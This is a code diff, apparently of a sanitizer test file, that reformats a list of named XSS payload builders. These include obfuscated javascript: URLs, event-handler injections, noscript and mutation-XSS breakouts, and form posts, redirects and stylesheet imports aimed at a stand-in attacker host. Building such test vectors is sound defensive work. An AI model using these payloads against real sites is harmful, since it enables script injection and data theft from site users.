@@ -49,7 +49,10 @@ const build: readonly (readonly [string, (name: string) => string])[] = [
     'svg-link',
     (n) => `<svg><a xlink:href="javascript:${payload(n)}"><text y="15">svg havola</text></a></svg>`,
   ],
-  ['svg-animate', (n) => `<svg><animate onbegin="${payload(n)}" attributeName="x" dur="1s"/></svg>`],
+  [
+    'svg-animate',
+    (n) => `<svg><animate onbegin="${payload(n)}" attributeName="x" dur="1s"/></svg>`,
+  ],
   ['body-onload', (n) => `<body onload="${payload(n)}"><p>ichki tana</p></body>`],
   ['a-onclick', (n) => `<a href="#yoq" onclick="${payload(n)}">bosing: onclick</a>`],
   ['a-onmouseover', (n) => `<a onmouseover="${payload(n)}" href="#yoq">ustiga olib boring</a>`],
@@ -68,10 +71,19 @@ const build: readonly (readonly [string, (name: string) => string])[] = [
     'javascript-padded-entity',
     (n) => `<a href="java&#0000115;cript:${payload(n)}">havola: to'ldirilgan belgi</a>`,
   ],
-  ['javascript-colon-entity', (n) => `<a href="javascript&colon;${payload(n)}">havola: &amp;colon;</a>`],
+  [
+    'javascript-colon-entity',
+    (n) => `<a href="javascript&colon;${payload(n)}">havola: &amp;colon;</a>`,
+  ],
   ['javascript-tab-split', (n) => `<a href="java&#x09;script:${payload(n)}">havola: tab</a>`],
-  ['javascript-newline-split', (n) => `<a href="java\nscript:${payload(n)}">havola: yangi qator</a>`],
-  ['javascript-leading-space', (n) => `<a href=" \u0001javascript:${payload(n)}">havola: bo'shliq</a>`],
+  [
+    'javascript-newline-split',
+    (n) => `<a href="java\nscript:${payload(n)}">havola: yangi qator</a>`,
+  ],
+  [
+    'javascript-leading-space',
+    (n) => `<a href=" \u0001javascript:${payload(n)}">havola: bo'shliq</a>`,
+  ],
   ['vbscript-link', (n) => `<a href="vbscript:msgbox('${n}')">havola: vbscript</a>`],
   ['vbscript-upper', (n) => `<a href="VBSCRIPT:Execute(&quot;${n}&quot;)">havola: VBSCRIPT</a>`],
   [
@@ -95,10 +107,19 @@ const build: readonly (readonly [string, (name: string) => string])[] = [
     (n) =>
       `<form action="${PWNED_HOST}/${n}" method="post"><input name="q" value="1"><input type="submit" value="yuborish"></form>`,
   ],
-  ['button-formaction', (n) => `<form><button formaction="javascript:${payload(n)}">tugma</button></form>`],
+  [
+    'button-formaction',
+    (n) => `<form><button formaction="javascript:${payload(n)}">tugma</button></form>`,
+  ],
   ['input-autofocus', (n) => `<input autofocus onfocus="${payload(n)}">`],
-  ['details-ontoggle', (n) => `<details open ontoggle="${payload(n)}"><summary>batafsil</summary></details>`],
-  ['meta-refresh-javascript', (n) => `<meta http-equiv="refresh" content="0;url=javascript:${payload(n)}">`],
+  [
+    'details-ontoggle',
+    (n) => `<details open ontoggle="${payload(n)}"><summary>batafsil</summary></details>`,
+  ],
+  [
+    'meta-refresh-javascript',
+    (n) => `<meta http-equiv="refresh" content="0;url=javascript:${payload(n)}">`,
+  ],
   ['meta-refresh-outside', (n) => `<meta http-equiv="refresh" content="0;url=${PWNED_HOST}/${n}">`],
   ['base-href', (n) => `<base href="${PWNED_HOST}/"><a href="${n}">havola: nisbiy manzil</a>`],
   ['protocol-relative-link', (n) => `<a href="//pwned.example/${n}">havola: //host</a>`],
@@ -107,20 +128,30 @@ const build: readonly (readonly [string, (name: string) => string])[] = [
     'style-url-javascript',
     (n) => `<div style="background-image: url(javascript:${payload(n)})">url(javascript:)</div>`,
   ],
-  ['style-url-outside', (n) => `<p style="background: url(${PWNED_HOST}/${n}.png)">url(tashqi)</p>`],
+  [
+    'style-url-outside',
+    (n) => `<p style="background: url(${PWNED_HOST}/${n}.png)">url(tashqi)</p>`,
+  ],
   [
     'style-element',
-    (n) => `<style>@import url(${PWNED_HOST}/${n}.css); p { background: url(javascript:${payload(n)}) }</style>`,
+    (n) =>
+      `<style>@import url(${PWNED_HOST}/${n}.css); p { background: url(javascript:${payload(n)}) }</style>`,
   ],
   ['link-stylesheet', (n) => `<link rel="stylesheet" href="${PWNED_HOST}/${n}.css">`],
-  ['template-script', (n) => `<template><script>${payload(n)}</script><img src="x" onerror="${payload(n)}"></template>`],
+  [
+    'template-script',
+    (n) =>
+      `<template><script>${payload(n)}</script><img src="x" onerror="${payload(n)}"></template>`,
+  ],
   [
     'noscript-breakout',
-    (n) => `<noscript><p title="</noscript><img src=x onerror=${payload(n).replace(/'/g, '`')}>"></p></noscript>`,
+    (n) =>
+      `<noscript><p title="</noscript><img src=x onerror=${payload(n).replace(/'/g, '`')}>"></p></noscript>`,
   ],
   [
     'math-style-mxss',
-    (n) => `<math><mtext><table><mglyph><style><img src=x onerror="${payload(n)}"></style></mglyph></table></mtext></math>`,
+    (n) =>
+      `<math><mtext><table><mglyph><style><img src=x onerror="${payload(n)}"></style></mglyph></table></mtext></math>`,
   ],
   ['video-source-onerror', (n) => `<video><source src="x" onerror="${payload(n)}"></video>`],
   ['audio-onerror', (n) => `<audio src="x" onerror="${payload(n)}"></audio>`],
